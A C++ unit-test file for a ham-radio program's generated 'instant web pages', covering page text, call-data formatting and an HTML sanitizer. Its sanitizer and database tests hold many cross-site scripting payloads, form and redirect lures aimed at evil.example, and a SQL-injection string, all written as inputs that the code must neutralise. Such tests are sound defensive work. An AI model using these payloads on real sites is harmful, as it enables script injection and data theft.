#include "main/core/globals.h"
#include "main/core/tests/tracecapture.h"
#include "main/core/textencoders.h"
#include "main/website/instantcalldata.h"
#include "main/website/instantpages.h"
#include "main/website/instantwebwindow.h"
#include "main/website/safehtml.h"
#include "testsupport/fakehooks.h"
#include "testsupport/tempfolder.h"

#include <QAction>
#include <QClipboard>
#include <QDateTime>
#include <QFile>
#include <QFileInfo>
#include <QImage>
#include <QLineEdit>
#include <QRegularExpression>
#include <QSet>
#include <QSignalSpy>
#include <QSqlDatabase>
#include <QSqlQuery>
#include <QTest>
#include <QTimer>
#include <QToolBar>
#include <QToolButton>
#include <QWebEnginePage>
#include <QWebEngineScript>
#include <QWebEngineView>
#include <gtest/gtest.h>
#include <optional>

using namespace velorin;
using namespace velorin::website;
using velorin::testing::AnswerOr;
using velorin::testing::CallIfSet;
using velorin::testing::TempFolder;

namespace {

PageFrame Frame(bool live = false, bool maps = false)
{
    PageFrame f;
    f.dataFolder = QStringLiteral("/d");
    f.programFolder = QStringLiteral("/p");
    f.serviceHost = QStringLiteral("site.example");
    f.factbookHost = QStringLiteral("facts.example");
    f.mapsHost = QStringLiteral("maps.example");
    f.liveActive = live;
    f.localFactbookMaps = maps;
    return f;
}

// The lines between `from` (excluded) and the first `to` after it.
QStringList Between(const QStringList &l, const QString &from, const QString &to)
{
    const qsizetype a = l.indexOf(from);
    const qsizetype b = l.indexOf(to, a + 1);
    return a < 0 || b < 0 ? QStringList() : l.mid(a + 1, b - a - 1);
}

// ---- the page texts ----

TEST(InstantPages, LocationLineRules)
{
    const struct
    {
        const char *city, *county, *state, *country;
        bool slash;
        const char *line, *countryAfter;
    } cases[] = {
        {"Newington", "Hartford", "CT", "United States", false,
         "Newington, Hartford, CT, United States", "United States"},
        {"Ab", "", "CT", "USA:Lower 48", false, "CT, USA", "USA"},
        {"", "", "", "Scotland:GM", false, "Scotland:GM", "Scotland:GM"},
        {"Newington", "Hartford", "CT", "United States", true, "United States", "United States"},
        {"Paris", "", "X", "Fr", false, "Paris, ", "Fr"},
        {"Tom & <b>", "", "", "", false, "Tom &amp; &lt;b&gt;, ", ""},
    };
    for (const auto &c : cases) {
        IwpCallData d;
        d.City = QString::fromUtf8(c.city);
        d.County = QString::fromUtf8(c.county);
        d.State = QString::fromUtf8(c.state);
        d.CountryName = QString::fromUtf8(c.country);
        d.CallHasSlash = c.slash;
        EXPECT_EQ(LocationLine(d), QString::fromUtf8(c.line)) << c.city << c.country;
        EXPECT_EQ(d.CountryName, QString::fromUtf8(c.countryAfter));
    }
}

TEST(InstantPages, HeadRules)
{
    IwpCallData d;
    d.Call = QStringLiteral("K1ABC");
    d.CountryAbbreviation = QStringLiteral("us");
    // Service off, no local maps: no script, no flag, no maps area, local country page.
    QStringList l = PageHead(PersonalKind, d, Frame());
    EXPECT_FALSE(l.join('\n').contains("<script"));
    EXPECT_FALSE(l.join('\n').contains("-flag.gif"));
    EXPECT_FALSE(l.join('\n').contains("iMaps.htm"));
    EXPECT_TRUE(l.contains(
        "<area href=\"/d/html/iCountry.htm\" shape=\"rect\" coords=\"130, 9, 182, 33\">"));
    EXPECT_EQ(l.last(), "<img border=0 src=\"Images/nav2.gif\" usemap=\"#FPMap0\" width=\"590\" "
                        "height=\"40\"></font>");
    // Service on: the frame script (personal only), the flag, the online factbook.
    l = PageHead(PersonalKind, d, Frame(true));
    EXPECT_TRUE(l.contains("window.onload = function() {"));
    EXPECT_TRUE(l.contains("<h1><img width=108 height=57 "
                           "src=\"https://site.example/flags/us-flag.gif\"></h1>"));
    EXPECT_TRUE(l.contains(
        "<area href=\"https://facts.example/library/publications/the-world-factbook/geos/"
        "us.html\" shape=\"rect\" coords=\"130, 9, 182, 33\">"));
    EXPECT_FALSE(PageHead(WeatherKind, d, Frame(true)).contains("window.onload = function() {"));
    // Local maps: the local factbook's page where it has one, unless the
    // abbreviation holds "-"; its flag where it has one.
    PageFrame local = Frame(false, true);
    local.localCountryPage = "/p/CIA Factbook/geos/us.html";
    local.localFlag = "/p/CIA Factbook/Flags/us-flag.jpg";
    local.country.flagSmall = true;
    l = PageHead(LinksKind, d, local);
    EXPECT_TRUE(l.join('\n').contains("<area href=\"/p/CIA Factbook/geos/us.html\""));
    EXPECT_TRUE(l.contains("<h1><img width=108 height=57 "
                           "src=\"file:///p/CIA%20Factbook/Flags/us-flag.jpg\"></h1>"));
    EXPECT_TRUE(l.join('\n').contains("nav6.gif"));
    // Without them: the country page of the set, and no flag at all.
    l = PageHead(LinksKind, d, Frame(false, true));
    EXPECT_TRUE(l.join('\n').contains("/d/html/iCountry.htm"));
    EXPECT_FALSE(l.join('\n').contains("<img width=108"));
    d.CountryAbbreviation = QStringLiteral("a-b");
    EXPECT_TRUE(PageHead(LinksKind, d, local).join('\n').contains("iCountry.htm"));
}

TEST(InstantPages, IntroPageIsFixed)
{
    const QStringList l = IntroPage();
    EXPECT_EQ(l.first(), "<HTML>");
    EXPECT_TRUE(l.contains("<center><font size=4 face=\"Arial\">Building Velorin Instant Web "
                           "Page...</font></center>"));
    EXPECT_EQ(l.mid(l.size() - 2), QStringList({"</BODY>", "</HTML>"}));
    EXPECT_FALSE(l.join('\n').contains("<STYLE"));
}

IwpCallData Fixture()
{
    IwpCallData d;
    d.Call = QStringLiteral("K1ABC");
    d.FirstName = QStringLiteral("Ann");
    d.FullName = QStringLiteral("Ann Smith");
    d.QTH = QStringLiteral("12 Oak Rd, Newington");
    d.County = QStringLiteral("Hartford");
    d.Distance = QStringLiteral("1234.5");
    d.Bearing = QStringLiteral("45.2");
    d.GridSquare = QStringLiteral("FN31");
    d.PreviousCall = QStringLiteral("N1X");
    d.EmailAddress = QStringLiteral("ann@mail.com");
    d.QSLManager = QStringLiteral("W1XYZ");
    d.Trustee.clear();
    return d;
}

TEST(InstantPages, PersonalPageRowsAndSpokenTexts)
{
    IwpCallData d = Fixture();
    PersonalInputs in;
    in.spell = [](const QString &c) { return c == "N" ? QString("November") : c; };
    in.thanks = QStringLiteral("Thanks for the 20M CW QSO on 2024-01-02 at 1200 UTC.  ");
    QStringList spoken;
    const QStringList l = PersonalPage(d, Frame(), in, &spoken);
    EXPECT_TRUE(l.contains("<font size=4 face=\"Arial\">Personal Information for Ann, "
                           "K1ABC</font><br>"));
    // Relative location: three value lines.
    EXPECT_EQ(Between(l, "<b>Relative location:</b>", "</td>"),
              QStringList({"</b></td>", "<td width=386>", "1234.5 ", "miles", " at 45.2 degrees"}));
    // The mail link runs over three lines in the icon and in the row.
    const qsizetype icon =
        l.indexOf("     <a href=\"mailto:ann@mail.com?subject=Tnx for QSO&amp;body=");
    ASSERT_GE(icon, 0);
    EXPECT_EQ(l[icon + 1], *in.thanks);
    EXPECT_TRUE(l[icon + 2].startsWith("This e-mail was prepared with Velorin ("));
    EXPECT_TRUE(l[icon + 2].endsWith("alt = \"Click to send e-mail\"; border = \"0\"></a>"));
    // QSL manager of five characters: icon and linked cell.
    EXPECT_TRUE(l.contains("<a href=\"http://www.qrz.com/db/W1XYZ\">W1XYZ   </a>"));
    // Wide set centres.
    EXPECT_TRUE(l.contains("<table id='table1' bgcolor='#DFECF9' border='0' width=594 "
                           "cellspacing='1' cellpadding='1'>"));
    EXPECT_EQ(l[l.size() - 3], "</center>");
    EXPECT_EQ(spoken, QStringList({"name: Ann Smith", "address: 12 Oak road, Newington",
                                   "county: Hartford", "distance: 1234.5 miles  at 45.2 degrees",
                                   "grid square: F N 3 1 ", "previous call: November 1 X ",
                                   "e mail address: a n n @ m a i l dot com "}));
}

TEST(InstantPages, PersonalPageEdgeCases)
{
    PersonalInputs in;
    {
        IwpCallData d = Fixture();
        in.header = false;
        const QStringList l = PersonalPage(d, Frame(), in, nullptr);
        EXPECT_EQ(l.first(), "<hr>");
        EXPECT_EQ(l.last(), "</HTML>");
        in.header = true;
    }
    {
        // Club heading; empty full name; no log window: two-line mail link.
        IwpCallData d = Fixture();
        d.LicenseClass = QStringLiteral("Club Station");
        d.FullName.clear();
        d.Bearing = QStringLiteral("0");
        QStringList spoken;
        const QStringList l = PersonalPage(d, Frame(true), in, &spoken);
        EXPECT_TRUE(l.contains("<font size=4 face=\"Arial\">Detailed Information about club "
                               "station K1ABC</font><br>"));
        EXPECT_FALSE(l.contains("<b>Relative location:</b>"));
        EXPECT_FALSE(spoken.join('|').contains("name:"));
        const qsizetype icon =
            l.indexOf("     <a href=\"mailto:ann@mail.com?subject=Tnx for QSO&amp;body=");
        EXPECT_TRUE(l[icon + 1].startsWith("This e-mail"));
        // The recent-spots frame while the service is on.
        EXPECT_TRUE(l.join('\n').contains("<iframe id='the_iframe'"));
    }
    {
        // Narrow set: service on and Sendora spots on.
        IwpCallData d = Fixture();
        in.sendoraSpotEnable = true;
        const QStringList l = PersonalPage(d, Frame(true), in, nullptr);
        EXPECT_TRUE(l.contains("<td width=150 align='right'><b>"));
        EXPECT_FALSE(l.contains("<center>") && l[l.size() - 3] == "</center>");
        in.sendoraSpotEnable = false;
    }
}

TEST(InstantPages, OutsideTextsCannotScript)
{
    IwpCallData d = Fixture();
    d.FullName = QStringLiteral("<script>alert(1)</script>Bob");
    d.Biography = QStringLiteral("Hi<script src=x></script><img src=a onerror=\"steal()\">");
    d.URL = QStringLiteral("\" onclick=\"x");
    const QString page = PersonalPage(d, Frame(), PersonalInputs{}, nullptr).join('\n');
    EXPECT_FALSE(page.contains("<script>alert"));
    EXPECT_TRUE(page.contains("&lt;script&gt;alert(1)&lt;/script&gt;Bob"));
    EXPECT_FALSE(page.contains("<script src=x>"));
    EXPECT_FALSE(page.contains("onerror"));
    EXPECT_FALSE(page.contains("\" onclick"));
    EXPECT_FALSE(SpotCommentsPage("<b>x</b><SCRIPT>y</SCRIPT>").contains("SCRIPT"));
}

// The sanitizer reads markup as a browser does and keeps only its
// allow-list: each input, what must not survive and what must.
TEST(InstantPages, OutsideMarkupKeepsOnlyTheAllowList)
{
    struct Row
    {
        const char *in, *gone, *kept;
    };
    const Row rows[] = {
        {"<img/onerror=steal()//src=x>", "onerror", ""},
        {"<img src=x/onerror=steal()>", "onerror", ""},
        {"<div/onanimationend=steal() style=animation:a>hi</div>", "onanimation", "<div>hi</div>"},
        {"<b onclick =\"x\" title='t'>bold</b>", "onclick", "<b title=\"t\">bold</b>"},
        {"<meta http-equiv=refresh content=\"0;url=http://evil.example/\">", "meta", ""},
        {"<form action=http://evil.example/><input name=p><button>Go</button></form>after", "form",
         "after"},
        {"<img src=\"http://tracker.example/p.gif\">", "tracker", ""},
        {"<img src=\"images/home.gif\" width=5>", "", "<img src=\"images/home.gif\" width=\"5\">"},
        {"<img src=../../etc/x.gif>", "etc", ""},
        {"<a href=\"javascript:steal()\">x</a>", "javascript", ">x</a>"},
        {"<a href=\"jav&#x61;script&#58;steal()\">x</a>", "script", ">x</a>"},
        {"<a href=\"java&Tab;script:steal()\">x</a>", "script", ">x</a>"},
        {"<a href=\"file:///etc/passwd\">x</a>", "file:", ">x</a>"},
        {"<a href=\"//evil.example/\">x</a>", "evil", ">x</a>"},
        {"<a href=\"https://www.arrl.org/?a=1&amp;b='2'\">x</a>", "'2'",
         "<a href=\"https://www.arrl.org/?a=1&amp;b=%272%27\">x</a>"},
        {"<iframe src=http://evil.example></iframe>text", "iframe", "text"},
        {"<svg><script>steal()</script></svg>ok", "steal", "ok"},
        {"<scr<script>ipt>steal()</script>", "<script", "steal()"}, // a tag "scr<script", text
        {"<!-- <script>steal()</script> -->ok", "steal", "ok"},
        {"<style>body{background:url(http://evil.example)}</style>ok", "evil", "ok"},
        {"<p style=\"background:url(http://evil.example)\" id=table1>p", "evil", "<p>p</p>"},
        {"<table><tr><td>unclosed", "", "<table><tr><td>unclosed</td></tr></table>"},
        {"a < b > c", "", "a &lt; b &gt; c"},
        {"<b>x</i></b>", "</i>", "<b>x</b>"},
        {"<a href=\"x\" onmouseover", "onmouseover", ""},
        // A void or self-closed element leaves the rest of the page.
        {"<embed src=x.swf>after <b>b</b>", "embed", "after <b>b</b>"},
        {"<frame src=x>after", "frame", "after"},
        {"<svg/>after <b>b</b>", "svg", "after <b>b</b>"},
        {"<svg/onload=steal() />after", "steal", "after"},
        {"<svg/onload=steal()>inside", "inside", ""}, // no "/>": open, as a browser reads it
        {"<math />m", "math", "m"},
        {"<svg>inside</svg>after", "inside", "after"},
        {"<script/>steal()</script>ok", "steal", "ok"},
        // The page keeps its own colours.
        {"<body text=red link=red bgcolor=black>page", "red", "<body>page</body>"},
        {"<body bgcolor=black background=images/x.gif>page", "black", "<body>page</body>"},
        {"<body background=images/x.gif>page", "images", "<body>page</body>"},
    };
    for (const Row &r : rows) {
        const QString out = SafeHtml(QString::fromUtf8(r.in));
        if (*r.gone)
            EXPECT_FALSE(out.contains(QString::fromUtf8(r.gone), Qt::CaseInsensitive))
                << r.in << " gave " << out.toStdString();
        EXPECT_TRUE(out.contains(QString::fromUtf8(r.kept)))
            << r.in << " gave " << out.toStdString();
        EXPECT_FALSE(out.contains(QLatin1String("<script"), Qt::CaseInsensitive)) << r.in;
    }
}

TEST(InstantPages, EveryLocalPictureOfTheFreshPagesIsShipped)
{
    IwpCallData d = Fixture();
    PageFrame f = Frame(true);
    f.liveActive = false;
    f.localFactbookMaps = true;
    PersonalInputs in;
    in.spell = [](const QString &c) { return c; };
    in.thanks = QStringLiteral("Thanks.");
    QStringList pages = IntroPage() + PersonalPage(d, f, in, nullptr) + LinksPage(d, f, QString()) +
                        CountryPage(d, f) + MapsPage(d, f) + WeatherNotFoundPage(d, f);
    for (PageKind kind : {PersonalKind, WeatherKind, CountryKind, MapsKind, LinksKind})
        pages += PageHead(kind, d, f);
    // src="..." and background="..." that name a file beside the pages.
    static const QRegularExpression picture(
        QStringLiteral("(?:src|background)\\s*=\\s*\"\\s*([^\":]+?)\\s*\""));
    QSet<QString> names;
    for (auto m = picture.globalMatch(pages.join(QLatin1Char('\n'))); m.hasNext();)
        names.insert(m.next().captured(1));
    for (const char *name : {"Images/nav2.gif", "Images/nav6.gif", "./images/stzw.gif",
                             "./Images/mail.gif", "./Images/prefix.gif", "eqsl.gif"})
        EXPECT_TRUE(names.contains(QLatin1String(name))) << name;
    for (const QString &name : names)
        EXPECT_TRUE(QFileInfo(QStringLiteral(SHIPPED_HTML "/") + name).isFile())
            << name.toStdString();
}

TEST(InstantPages, MapsTilesAndLinks)
{
    IwpCallData d;
    PageFrame f = Frame(true);
    f.country.map = true;
    f.country.flagLarge = true;
    f.country.mapReference = QStringLiteral("Bosnia and Herzegovina, Europe");
    QStringList l = MapsPage(d, f);
    EXPECT_TRUE(l.contains("<td width=\"20%\" align=\"center\"><a "
                           "href=\"http://maps.example/live/maps/country/us-map.gif\"><img "
                           "border=\"0\" src=\"./Images/country.gif\" width=\"53\" "
                           "height=\"59\"></a></td>"));
    EXPECT_TRUE(l.join('\n').contains("/live/maps/Kosovo.pdf"));
    // Service off: three tiles in the first table.
    f.liveActive = false;
    f.localFactbookMaps = true;
    f.country.mapReference = QStringLiteral("europe");
    l = MapsPage(d, f);
    EXPECT_EQ(l.filter("width=\"53\"").size(), 4); // three + Amateur Prefixes
    EXPECT_TRUE(l.join('\n').contains("href=\"http://maps.example/live/maps/\""));
    // The links page: 29 body lines; the country page one.
    const qsizetype head = PageHead(LinksKind, d, f).size();
    EXPECT_EQ(LinksPage(d, f, QString()).size(), head + 29 + 2);
    EXPECT_TRUE(LinksPage(d, f, QString())
                    .contains("<p><a href=><img border=\"0\" src=\"velorin.gif\" width=\"77\" "
                              "height=\"60\"></a><font "
                              "face=\"Arial\">Velorin Home</font></p>"));
    EXPECT_EQ(CountryPage(d, f).size(), PageHead(CountryKind, d, f).size() + 1 + 2);
}

TEST(InstantPages, WeatherTreatmentsAndPage)
{
    EXPECT_EQ(WeatherDistanceText("12.3456", false), "12.3");
    EXPECT_EQ(WeatherDistanceText("12.39", false), "12.3");
    EXPECT_EQ(WeatherDistanceText("12", false), "12");
    EXPECT_EQ(WeatherDistanceText("10", true), "16.1");
    EXPECT_EQ(WeatherDistanceText("not found", true), "0");
    EXPECT_EQ(VisibilityText("10.00", false), "10");
    EXPECT_EQ(VisibilityText("10.00", true), "16");
    EXPECT_EQ(VisibilityText("0.25", false), "");
    EXPECT_EQ(ObservationTimeText("2010.05.17 1453 UTC"), "05/17/2010  1453 UTC");
    EXPECT_EQ(ObservationTimeText("17 May"), "17 May");

    IwpCallData d;
    d.Call = QStringLiteral("K1ABC/P");
    d.City = QStringLiteral("Newington");
    d.CountryName = QStringLiteral("United States");
    d.Sunrise = QStringLiteral("6:15");
    WeatherValues w;
    w.distance = QStringLiteral("12.3");
    w.temperature = QStringLiteral("20 C");
    QStringList l = WeatherPage(d, Frame(), w, false);
    EXPECT_TRUE(l.contains("<center><font size=4 face=\"Arial\">Current weather conditions in "
                           "United States</font></center>"));
    EXPECT_EQ(Between(l, "Distance to weather station:", "</td>"),
              QStringList({"</b></td>", "<td width=\"386\">", " 12.3", "mi"}));
    EXPECT_FALSE(l.contains("Sunset:"));
    w.observationTime = QStringLiteral("0123456789");
    l = WeatherPage(d, Frame(), w, false);
    EXPECT_TRUE(l.contains("<b>Weather conditions not found:</b>"));
    EXPECT_FALSE(l.join('\n').contains("Show Weather"));
    EXPECT_TRUE(WeatherNotFoundPage(d, Frame())
                    .contains("<li>Show Weather is unchecked in "
                              "File>Settings>Program>Envionment>Instant Web Page, "
                              "or</li>"));
}

TEST(InstantPages, CallDataTreatments)
{
    QString name = QStringLiteral(", ab  cd Iii");
    EXPECT_EQ(TidyNameText(name), "ab cd III");
    EXPECT_EQ(name, "ab cd III");
    name = QStringLiteral(",,,x");
    EXPECT_EQ(TidyNameText(name), ",x");
    const struct
    {
        qint64 age;
        const char *text;
    } ages[] = {
        {-5, "Last active less than one minute ago"},
        {0, "Last active less than one minute ago"},
        {59, "Last active less than one minute ago"},
        {60, "Last active 1 minutes ago"},
        {3598, "Last active 59 minutes ago"},
        {5400, "Last active 2 hours ago"},
        {9000, "Last active 2 hours ago"},
        {90000, "Not active within the past day"},
    };
    for (const auto &a : ages)
        EXPECT_EQ(ActivityText(a.age), QLatin1String(a.text)) << a.age;
    EXPECT_EQ(website::SunTimeText("6.25"), "6:15");
    EXPECT_EQ(website::SunTimeText("18.5"), "18:30");
    EXPECT_EQ(website::SunTimeText("6,75"), "6:45");
    EXPECT_EQ(website::SunTimeText("7"), "7:00");
    EXPECT_EQ(website::SunTimeText("not found"), "not found");
    EXPECT_EQ(website::SunTimeText("19.5333333333333"), "19:32");
    EXPECT_EQ(CutAfterFirstDecimal("1234.5678"), "1234.5");
    EXPECT_EQ(CutAfterFirstDecimal("0"), "0");
    EXPECT_EQ(DxNewsItem("A||B names the call C1AB||D", "C1AB"), "B names the call C1AB");
    EXPECT_EQ(DxNewsItem("c1ab first||B", "C1AB"), "c1ab first");
    EXPECT_EQ(DxNewsItem("A||last C1AB", "C1AB"), "last C1AB");
    EXPECT_EQ(DxNewsItem("A||B", "C1AB"), "");
    EXPECT_EQ(SpotCommentsPage("<font size='3'>x</font>"), "<font size=\"1\">x</font>");
    EXPECT_TRUE(SpotCommentsPage("").contains("No spots found."));
}

// The call data as a test sets it; what it leaves unset answers empty, and
// only the later answers it sets come later.
struct TestCallDataSource final : CallDataSource
{
    struct
    {
        std::function<QString(const char *getter, const QString &call)> get;
        std::function<QString()> dataSource;
        std::function<QString()> dxNews;
        std::function<void(std::function<void(const QString &news)> done)> dxNewsLater;
        std::function<void(const QString &call, std::function<void(const QString &comments)> done)>
            spotCommentsLater;
        std::function<void(const QString &call, std::function<void()> done)> weatherLater;
        std::function<void()> clearQuickCheckCall;
        std::function<qint32(const QString &call)> clipCount;
    } on;
    QString get(const char *getter, const QString &call) const override
    {
        return AnswerOr(QString(), on.get, getter, call);
    }
    QString dataSource() const override { return AnswerOr(QString(), on.dataSource); }
    QString dxNews() const override { return AnswerOr(QString(), on.dxNews); }
    LateAnswers answersLater() const override
    {
        return {bool(on.dxNewsLater), bool(on.spotCommentsLater), bool(on.weatherLater)};
    }
    void dxNewsLater(std::function<void(const QString &news)> done) const override
    {
        CallIfSet(on.dxNewsLater, std::move(done));
    }
    void spotCommentsLater(const QString &call,
                           std::function<void(const QString &comments)> done) const override
    {
        CallIfSet(on.spotCommentsLater, call, std::move(done));
    }
    void weatherLater(const QString &call, std::function<void()> done) const override
    {
        CallIfSet(on.weatherLater, call, std::move(done));
    }
    void clearQuickCheckCall() const override { CallIfSet(on.clearQuickCheckCall); }
    qint32 clipCount(const QString &call) const override
    {
        return AnswerOr(qint32(0), on.clipCount, call);
    }
};

// A callsign control of fixed answers.
struct FakeControl
{
    QHash<QString, QString> answers;
    QStringList asked;
    int newsAsked = 0;
    TestCallDataSource source()
    {
        TestCallDataSource s;
        s.on.get = [this](const char *getter, const QString &) {
            asked << QLatin1String(getter);
            return answers.value(QLatin1String(getter));
        };
        s.on.dataSource = [] { return QStringLiteral("QRZ"); };
        s.on.dxNews = [this] {
            ++newsAsked;
            return QStringLiteral("x||K1ABC is QRV||y");
        };
        s.on.clipCount = [](const QString &) { return 3; };
        return s;
    }
};

TEST(InstantCallData, GatherAndNewsCache)
{
    TempFolder tmp;
    tmp.makeFolder("html");
    FakeControl c;
    c.answers = {
        {"GetFullName", "ann  smith ii"},
        {"GetLast",
         QString::number(QDateTime(QDate(2024, 1, 2), QTime(12, 0), Qt::UTC).toSecsSinceEpoch() -
                         300)},
        {"GetFrequency", "1402500"},
        {"GetMode", "CW"},
        {"GetDXDistance", "1234.5678"},
        {"GetSunset", "18.5"}};
    GatherInputs in;
    in.focusCall = QStringLiteral("K1ABC");
    in.dataFolder = tmp.path();
    in.nowLocal = QDateTime(QDate(2024, 1, 2), QTime(12, 0));
    in.liveActive = true;
    IwpCallData d;
    GatherInstantWebData(d, QStringLiteral("K1ABC"), in, c.source());
    EXPECT_EQ(d.FullName, "Ann Smith II");
    EXPECT_EQ(d.Activity, "Last active 5 minutes ago on 14025.00 CW");
    EXPECT_EQ(d.Distance, "1234.5");
    EXPECT_EQ(d.Sunset, "18:30");
    EXPECT_EQ(d.DXNews, "K1ABC is QRV");
    EXPECT_EQ(d.ClipCount, 3);
    EXPECT_TRUE(QFile::exists(tmp.file("html/iSpotComments.htm")));
    EXPECT_EQ(c.newsAsked, 1);

    // dx.txt 23 hours old is read; 25 hours old is fetched again.
    QFile dx(tmp.file("html/dx.txt"));
    ASSERT_TRUE(dx.open(QIODevice::ReadWrite));
    dx.setFileTime(in.nowLocal.addSecs(-23 * 3600), QFileDevice::FileModificationTime);
    dx.close();
    GatherInstantWebData(d, QStringLiteral("K1ABC"), in, c.source());
    EXPECT_EQ(c.newsAsked, 1);
    ASSERT_TRUE(dx.open(QIODevice::ReadWrite));
    dx.setFileTime(in.nowLocal.addSecs(-25 * 3600), QFileDevice::FileModificationTime);
    dx.close();
    GatherInstantWebData(d, QStringLiteral("K1ABC"), in, c.source());
    EXPECT_EQ(c.newsAsked, 2);

    // Another call than the focus call: nothing of K1ABC stays under it.
    GatherInstantWebData(d, QStringLiteral("G4XYZ"), in, c.source());
    EXPECT_EQ(d.Call, "G4XYZ");
    EXPECT_TRUE(d.FullName.isEmpty());
    EXPECT_TRUE(d.DXNews.isEmpty());

    // No callbook chosen: the page names this program's way to choose one.
    TestCallDataSource none = c.source();
    none.on.dataSource = [] { return QStringLiteral("none"); };
    GatherInstantWebData(d, QStringLiteral("K1ABC"), in, none);
    EXPECT_EQ(d.DataSource, "Not selected.  Go to Tools, Station Settings..., Callbook US or "
                            "Callbook International to configure.");
}

// A callsign control answering "inf" or "nan" gives no number: the page
// reads them as it reads any other text that is none.
TEST(InstantCallData, InfAndNanAnswersAreNoNumbers)
{
    TempFolder tmp;
    tmp.makeFolder("html");
    GatherInputs in;
    in.focusCall = QStringLiteral("K1ABC");
    in.dataFolder = tmp.path();
    in.nowLocal = QDateTime(QDate(2024, 1, 2), QTime(12, 0));
    const auto gathered = [&](const QString &distance, const QString &frequency, bool km) {
        FakeControl c;
        c.answers = {
            {"GetLast",
             QString::number(
                 QDateTime(QDate(2024, 1, 2), QTime(12, 0), Qt::UTC).toSecsSinceEpoch() - 300)},
            {"GetFrequency", frequency},
            {"GetMode", "CW"},
            {"GetDXDistance", distance},
            {"GetDXBearing", "45"}};
        in.km = km;
        IwpCallData d;
        GatherInstantWebData(d, QStringLiteral("K1ABC"), in, c.source());
        return d;
    };
    const QString noFrequency = gathered("10", "abc", false).Activity;
    for (const char *word : {"inf", "-inf", "nan", "INF", "NaN"})
        for (const bool km : {false, true}) {
            SCOPED_TRACE(std::string(word) + (km ? " km" : " miles"));
            IwpCallData d = gathered(QLatin1String(word), QLatin1String(word), km);
            EXPECT_EQ(d.Activity, noFrequency);
            PersonalInputs p;
            p.km = km;
            QStringList spoken;
            const QStringList l = PersonalPage(d, Frame(), p, &spoken);
            EXPECT_FALSE(l.contains("<b>Relative location:</b>"));
            EXPECT_TRUE(spoken.filter("distance:").isEmpty());
        }
    // 47 GHz in 10 Hz units is more than a frequency holds: no frequency
    // either, not the one it would wrap to.
    EXPECT_EQ(gathered("10", "4700000000", false).Activity, noFrequency);
    EXPECT_NE(gathered("10", "1402500", false).Activity, noFrequency);
    // A number still gives the row.
    IwpCallData d = gathered("10", "1402500", false);
    EXPECT_TRUE(
        PersonalPage(d, Frame(), PersonalInputs(), nullptr).contains("<b>Relative location:</b>"));
}

TEST(InstantCallData, FactbookTableMadeWhenMissing)
{
    TempFolder tmp;
    const QString db = tmp.file("WorldFacts.db");
    EXPECT_FALSE(LookUpFactbookRow(db, "us").found);
    {
        QSqlDatabase c = QSqlDatabase::addDatabase("QSQLITE", "facts-test");
        c.setDatabaseName(db);
        ASSERT_TRUE(c.open());
        QSqlQuery q(c);
        ASSERT_TRUE(q.exec("INSERT INTO Country (abbreviation, flagsmall, FlagLarge, Map, "
                           "MapReference) VALUES ('us', 1, 0, 1, 'North America')"));
    }
    QSqlDatabase::removeDatabase("facts-test");
    const FactbookRow r = LookUpFactbookRow(db, "us");
    EXPECT_TRUE(r.found && r.flagSmall && r.map && !r.flagLarge);
    EXPECT_EQ(r.mapReference, "North America");
    EXPECT_FALSE(LookUpFactbookRow(db, "us' OR '1'='1").found);
}

// The personal page reads the call's note as the Notepad keeps it: one note
// a call whatever its letter case, its rich text as plain text.
TEST(InstantCallData, TheCallsNoteIsReadWhateverItsLetterCase)
{
    TempFolder tmp;
    const QString db = tmp.file("Logbook.db");
    {
        QSqlDatabase c = QSqlDatabase::addDatabase("QSQLITE", "notes-test");
        c.setDatabaseName(db);
        ASSERT_TRUE(c.open());
        QSqlQuery q(c);
        ASSERT_TRUE(q.exec("CREATE TABLE LogText (Call VARCHAR(50), Log_name VARCHAR(50), "
                           "Text LONGTEXT)"));
        ASSERT_TRUE(q.exec("INSERT INTO LogText VALUES ('DL1ABC', 'Main', "
                           "'<html><body><p><b>likes</b> 30 m</p></body></html>')"));
    }
    QSqlDatabase::removeDatabase("notes-test");
    for (const char *call : {"DL1ABC", "dl1abc", "Dl1AbC"}) {
        SCOPED_TRACE(call);
        EXPECT_EQ(CallNotes(db, QLatin1String(call)), std::optional<QString>("likes 30 m"));
    }
    EXPECT_EQ(CallNotes(db, QStringLiteral("K1ABC")), std::nullopt);
}

TEST(InstantPages, PageFileIsWindows1252WithCrLf)
{
    TempFolder tmp;
    const QString path = tmp.file("p.htm");
    ASSERT_TRUE(
        WritePageFile(path, {QStringLiteral("M\u00fcller \u20ac"), QStringLiteral("\u4e2d")}));
    EXPECT_EQ(tmp.readFile("p.htm"), QByteArray("M\xfcller \x80\r\n&#20013;\r\n"));
}

// ---- the window's build cycle ----

// The links as a test sets them, with the call data the window is given
// beside them; an empty one answers empty and does nothing.
struct TestInstantWebLinks final : InstantWebLinks
{
    TestCallDataSource source;
    struct
    {
        std::function<PageFrame()> frame;
        std::function<PersonalInputs()> personal;
        std::function<std::optional<QString>(const QString &call)> thanks;
        std::function<void(const QString &text)> speak;
        std::function<void()> stopWeb;
        std::function<void()> forgetLastLookups;
        std::function<bool()> offline;
        std::function<bool()> askConnect;
        std::function<void()> connect;
        std::function<QString()> homeAddress;
        std::function<bool(QKeyEvent &event)> keyPressed;
        std::function<bool(QKeyEvent &event)> keyReleased;
    } on;
    PageFrame frame() override { return AnswerOr(PageFrame{}, on.frame); }
    PersonalInputs personal() override { return AnswerOr(PersonalInputs{}, on.personal); }
    std::optional<QString> thanks(const QString &call) override
    {
        return AnswerOr(std::optional<QString>(), on.thanks, call);
    }
    void speak(const QString &text) override { CallIfSet(on.speak, text); }
    void stopWeb() override { CallIfSet(on.stopWeb); }
    void forgetLastLookups() override { CallIfSet(on.forgetLastLookups); }
    bool offline() override { return AnswerOr(false, on.offline); }
    bool askConnect() override { return AnswerOr(false, on.askConnect); }
    void connect() override { CallIfSet(on.connect); }
    QString homeAddress() override { return AnswerOr(QString(), on.homeAddress); }
    bool keyPressed(QKeyEvent &event) override { return AnswerOr(false, on.keyPressed, event); }
    bool keyReleased(QKeyEvent &event) override { return AnswerOr(false, on.keyReleased, event); }
};

struct WindowFixture
{
    TempFolder tmp;
    Globals g;
    FakeControl control;
    QStringList spoken;

    WindowFixture()
    {
        g.DataPath = tmp.path();
        g.WorldFactsDb = tmp.file("WorldFacts.db");
        g.focus().setCall(QStringLiteral("K1ABC"));
        control.answers = {{"GetFullName", "Ann Smith"}};
    }
    bool offline = false;
    bool connectAnswer = false;
    int asked = 0, connected = 0;

    // The window with the station web site on; the site's late DX news
    // answer waits in `news` for the test to give it.
    std::unique_ptr<Form7> siteWindow(std::function<void(const QString &)> &news,
                                      const std::function<void(TestInstantWebLinks &)> &more = {})
    {
